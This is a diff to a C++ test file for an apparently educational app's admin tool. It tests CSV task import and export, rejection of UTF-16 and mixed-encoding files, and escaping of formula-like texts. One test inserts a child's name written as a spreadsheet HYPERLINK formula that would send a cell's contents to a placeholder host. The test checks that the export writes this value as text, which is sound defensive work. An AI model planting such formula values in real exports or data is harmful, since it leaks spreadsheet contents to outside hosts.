@@ -80,6 +80,25 @@ TEST_F(AdminTasksTest, importListExportImportAgainAndRemove)
     EXPECT_EQ(ownTasks(), 2) << "a removed task stays in the file";
 }
 
+// Texts with tabs, blanks around and the first characters of formulas: the exported file keeps
+// them from a spreadsheet's formulas and makes the same task again.
+TEST_F(AdminTasksTest, anExportedTaskWithTabsAndFormulaLikeTextsImportsTheSame)
+{
+    const QString words = file("words.csv",
+                               "\"кот\tрыжий\";cat\n'=1+1;\" два \"\n-5;'-2+3\n\"@мышь\t\";'+mouse\n''=x;кот\n");
+    ASSERT_EQ(admin({"tasks", "import", words, "--subject", "Разное", "--task", "Первое"}).status, 0);
+    const std::string sql = "SELECT questions || '#' || answers FROM tOwnTasks WHERE id=";
+    EXPECT_EQ(queryText(folder.playersDb(), sql + "1000001"),
+              "кот\tрыжий|=1+1|-5|@мышь\t|'=x#cat| два |-2+3|+mouse|кот");
+
+    ASSERT_EQ(admin({"tasks", "export", "1000001", path("out.csv")}).status, 0);
+    const std::string exported = testdata::readFile(folder.path() + "out.csv");
+    EXPECT_EQ(exported, "\xEF\xBB\xBF\"кот\tрыжий\";cat\r\n'=1+1;\" два \"\r\n-5;'-2+3\r\n\"'@мышь\t\";'+mouse\r\n"
+                        "''=x;кот\r\n");
+    ASSERT_EQ(admin({"tasks", "import", path("out.csv"), "--subject", "Разное", "--task", "Второе"}).status, 0);
+    EXPECT_EQ(queryText(folder.playersDb(), sql + "1000002"), queryText(folder.playersDb(), sql + "1000001"));
+}
+
 struct Refusal {
     const char *name;
     std::string bytes; // the file imported, when the command imports words.csv
@@ -150,6 +169,10 @@ INSTANTIATE_TEST_SUITE_P(
         Refusal{"titleLineTakenAsAPair", "Словарные слова\nкорова;к_рова\nворона;в_рона\n", ImportNew, 1,
                 "Строка 1: нет ответа: у вопроса «Словарные слова» только один столбец\nПервая строка «Словарные "
                 "слова» взята парой: на заголовок столбцов она не похожа (если это заголовок: --header)."},
+        Refusal{"utf16", std::string("\xFF\xFE:\x04;\x00""c\x00\r\x00\n\x00", 12), ImportNew, 1,
+                "Файл в кодировке UTF-16, а нужен текст в UTF-8. Сохраните файл в кодировке UTF-8"},
+        Refusal{"linesInTwoEncodings", "кот;cat\n\xF1\xEE\xE1\xE0\xEA\xE0;dog\n", ImportNew, 1,
+                "В файле строки в разных кодировках: строка 1 в UTF-8, а строка 2 — нет"},
         Refusal{"importWithoutTaskName", "", {"tasks", "import", "FILE", "--subject", "A"}, 2, "укажите файл"},
         Refusal{"headerAndNoHeader",
                 "Вопрос;Ответ\nкот;cat\nсобака;dog\n",
@@ -226,17 +249,20 @@ TEST_F(AdminTasksTest, resultsExportHasEveryListedChildOnTheTasksBegunWithTheirS
     file("words.csv", "cat;кошка\ndog;собака\nmouse;мышь\n");
     ASSERT_EQ(admin({"tasks", "import", path("words.csv"), "--subject", "Английский", "--task", "Животные"}).status, 0);
     execSql(folder.playersDb(),
-            "INSERT INTO tPlayers (id, name, soundId) VALUES (2, 'Аня', 0), (3, 'Боря', 0);"
+            "INSERT INTO tPlayers (id, name, soundId) VALUES (2, 'Аня', 0), (3, 'Боря', 0),"
+            " (5, '=HYPERLINK(\"http://x/?d=\"&B1,\"y\")', 0);"
             "INSERT INTO tPlayers (id, name, soundId, isDeleted) VALUES (4, 'Ушедший', 0, 1);"
             "INSERT INTO tTaskStates (playerId, taskId, rightItems, wrongItems, rightItemsCount, wrongItemsCount,"
             " totalItemsCount) VALUES (2, 1000001, 'cat', 'dog', 1, 1, 3), (3, 1, 'а|б|в', '', 3, 0, 3),"
-            " (4, 1000001, 'cat|dog|mouse', '', 3, 0, 3);");
+            " (4, 1000001, 'cat|dog|mouse', '', 3, 0, 3), (5, 1, 'а', 'б', 1, 1, 3);");
     const AdminRun run = admin({"results", "export", path("results.csv")});
     ASSERT_EQ(run.status, 0) << run.err;
-    EXPECT_NE(run.out.find(": 2 строк"), std::string::npos) << run.out;
+    EXPECT_NE(run.out.find(": 3 строк"), std::string::npos) << run.out;
+    // A child's name that a spreadsheet would run as a formula is written as text.
     EXPECT_EQ(testdata::readFile(folder.path() + "results.csv"),
               "\xEF\xBB\xBF"
               "Ученик;Предмет;Задание;Класс;Верно;Неверно;Ещё не отвечено;Всего;Итог\r\n"
+              "\"'=HYPERLINK(\"\"http://x/?d=\"\"&B1,\"\"y\"\")\";Русский язык;Буквы;1;1;1;1;3;1 из 3 верно\r\n"
               "Аня;Английский;Животные;;1;1;1;3;1 из 3 верно\r\n"
               "Боря;Русский язык;Буквы;1;3;0;0;3;3 из 3 верно\r\n");
     EXPECT_EQ(admin({"results", "export"}).status, 2);
